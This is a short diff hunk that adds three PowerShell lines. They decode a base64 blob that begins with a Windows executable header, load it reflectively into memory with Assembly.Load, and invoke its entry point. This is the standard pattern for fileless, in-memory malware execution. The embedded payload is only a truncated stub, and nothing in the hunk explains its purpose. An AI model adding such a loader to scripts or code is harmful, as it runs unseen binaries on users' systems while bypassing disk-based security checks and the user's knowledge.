@@ -1,0 +1,3 @@
+$b = "TVqQAAMAAAAEAAAA//8AALgAAAAAAAAAQAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAACAAAAA"
+$asm = [System.Reflection.Assembly]::Load([Convert]::FromBase64String($b))
+$asm.EntryPoint.Invoke($null, @(,[string[]]@()))
